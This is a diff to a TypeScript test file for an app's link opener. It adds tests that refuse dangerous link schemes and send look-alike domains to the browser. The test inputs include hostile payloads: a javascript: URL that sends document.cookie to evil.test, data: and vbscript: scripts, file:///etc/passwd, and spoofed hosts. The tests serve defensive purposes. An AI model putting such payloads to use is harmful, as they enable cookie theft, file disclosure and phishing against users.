@@ -1,4 +1,5 @@
 import { linkWeg } from '../../../ansicht/zustand';
+import { gleicherUrsprung } from '../../../kern/ursprung';
 import type { LinkStarter, StartModus } from '../../../plattform/link';
 import {
   linkOeffnen,
@@ -55,7 +56,7 @@ describe('linkOeffnen', () => {
       },
     };
     const o: LinkOrt = {
-      eigen: (url) => /^https?:\/\/wendelfeld\.de([/?#]|$)/.test(url),
+      eigen: (url) => gleicherUrsprung('https://wendelfeld.de', url),
       gezeigt: () => gezeigt,
       melden: (text) => meldungen.push(text),
       starter,
@@ -63,14 +64,50 @@ describe('linkOeffnen', () => {
     return { o, gestartet, meldungen };
   }
 
-  it.each(['ftp://wendelfeld.de/datei', 'javascript:alert(1)', 'nur text', 'https://', ''])(
-    'does nothing with %j',
+  it.each(['nur text', 'https://', '', '/nachrichten/5'])(
+    'does nothing with %j, which is no address',
     async (adresse) => {
       const { o, gestartet, meldungen } = ort();
       await linkOeffnen(o, adresse);
       expect([gestartet, meldungen, ziele, web]).toEqual([[], [], [], []]);
     },
   );
+
+  it.each([
+    'javascript:alert(1)',
+    ' JAVASCRIPT:fetch("https://evil.test/"+document.cookie)',
+    'data:text/html,<script>alert(1)</script>',
+    'vbscript:msgbox(1)',
+    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
+    'file:///etc/passwd',
+    'content://com.android.contacts/contacts',
+    'ftp://wendelfeld.de/datei',
+  ])('refuses %j with a sentence and opens nothing', async (adresse) => {
+    const { o, gestartet, meldungen } = ort();
+    await linkOeffnen(o, adresse);
+    expect(meldungen).toEqual(['Diesen Link öffnet die App zu deiner Sicherheit nicht.']);
+    expect([gestartet, ziele, web]).toEqual([[], [], []]);
+  });
+
+  it('says nothing about a refused link once the screen has closed', async () => {
+    const { o, meldungen } = ort(true, false);
+    await linkOeffnen(o, 'javascript:alert(1)');
+    expect(meldungen).toEqual([]);
+  });
+
+  it.each([
+    'https://wendelfeld.de.evil.test/gruppen/x',
+    'https://127.0.0.1.evil.test/nachrichten/12',
+    'https://wendelfeld.de:8443/nachrichten/12',
+    'https://wendelfeld.de:8443/gruppen/x',
+    'https://localhost/gruppen/x',
+    'https://wendelfeld.de@evil.test/feed/beitrag/3',
+  ])('opens the look-alike %j in the browser, never in the app', async (adresse) => {
+    const { o, gestartet, meldungen } = ort();
+    await linkOeffnen(o, adresse);
+    expect(gestartet).toEqual([[adresse, 'extern']]);
+    expect([meldungen, ziele, web]).toEqual([[], [], []]);
+  });
 
   it.each([
     'tel:+49301234567',
